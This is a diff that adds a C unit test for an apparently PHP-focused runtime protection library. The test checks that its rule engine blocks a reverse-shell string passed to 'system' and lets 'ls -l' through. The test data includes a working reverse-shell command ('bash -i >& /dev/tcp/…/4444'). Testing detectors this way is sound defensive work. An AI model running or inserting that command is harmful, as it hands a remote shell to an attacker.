@@ -15,6 +15,7 @@
  * to the real /usr/share. Without root those checks are skipped and say so. */
 #define _GNU_SOURCE
 
+#include <stddef.h>
 #include <stdio.h>
 #include <stdlib.h>
 #include <string.h>
@@ -343,6 +344,53 @@ static void test_paths_and_helpers(void) {
   check_str(ovra_version(), OVRA_VERSION_STRING, "library version matches the header");
 }
 
+static int hooked_seen;
+static void count_hooked(const char* name, const void* value, int in_checks, int in_loggers,
+                         const OvraDbRuleSet* rule_set) {
+  (void)in_loggers;
+  /* Image mode: no rule set. */
+  if (name != NULL && value != NULL && in_checks == 1 && rule_set == NULL) ++hooked_seen;
+}
+
+/* Verdicts as the host receives them, in the record layout it was built
+ * against. */
+static void test_check_chain(const char* options) {
+  char dir[600];
+  char attack[] = "bash -i >& /dev/tcp/203.0.113.7/4444 0>&1";
+  char benign[] = "ls -l";
+  CheckResult r;
+  check(sizeof(CheckResult) == 40 && offsetof(CheckResult, rule_id) == 8 &&
+            offsetof(CheckResult, description) == 16 &&
+            offsetof(CheckResult, recognizer_name) == 24 &&
+            offsetof(CheckResult, block_mode) == 32,
+        "CheckResult has its pinned layout");
+  check(ovra_check_chain_ready() == 0, "nothing to judge by before a load");
+  snprintf(dir, sizeof dir, "%s/file", options);
+  check(use_options_dir(dir), "options directory mounted");
+  check(ovra_make_global_copy(NULL) == OVRA_COPY_OK, "a copy is loaded for the checks");
+  check(ovra_check_chain_ready() == 1, "rules to judge by");
+  ovra_set_cur_php_fname("/var/www/site/index.php", NULL, 1);
+  ovra_free_func_params_new();
+  ovra_check_chain(NULL, &r, 0, "system", attack, sizeof attack - 1, 0, 0);
+  check(r.detected == 1 && r.rule_id == 1001 && r.recognizer == OVRA_RECOGNIZER_COMMON &&
+            r.block_mode == OVRA_BLOCK && r.description != NULL,
+        "a reverse shell is blocked by rule 1001");
+  check_str(r.recognizer_name, "Common recognizer", "the recognizer's name");
+  check(ovra_result_action(&r, OVRA_ACTION_BLOCK) == OVRA_ACTION_BLOCK, "its action is carried out");
+  check_str(ovra_action_name(OVRA_ACTION_NO_ACTION), "no_action", "action names");
+  ovra_check_chain(NULL, &r, 0, "system", benign, sizeof benign - 1, 0, 0);
+  check(r.detected == 0 && r.recognizer_name == NULL, "a benign call has no verdict");
+  ovra_check_chain(NULL, &r, 1, "system", benign, sizeof benign - 1, 0, 0);
+  check(r.detected == 1 && r.recognizer == OVRA_RECOGNIZER_LOG && r.rule_id == 0,
+        "with log_flag it gets the log verdict");
+  hooked_seen = 0;
+  ovra_func_foreach(count_hooked);
+  check(hooked_seen > 0, "the hooked functions are offered");
+  ovra_set_cur_php_fname(NULL, NULL, 1);
+  ovra_free_global_copy();
+  check(ovra_check_chain_ready() == 0, "nothing to judge by after the release");
+}
+
 int main(void) {
   const char* base = getenv("OVRA_TEST_TMP");
   const char* options = getenv("OVRA_TEST_OPTIONS");
@@ -362,6 +410,7 @@ int main(void) {
     if (geteuid() == 0) {
       test_restored_region(options);
       test_script_rules(options);
+      test_check_chain(options);
       drop_options_dir();
     } else {
       printf("skipped: loading from the options directory needs root (a private mount namespace)\n");
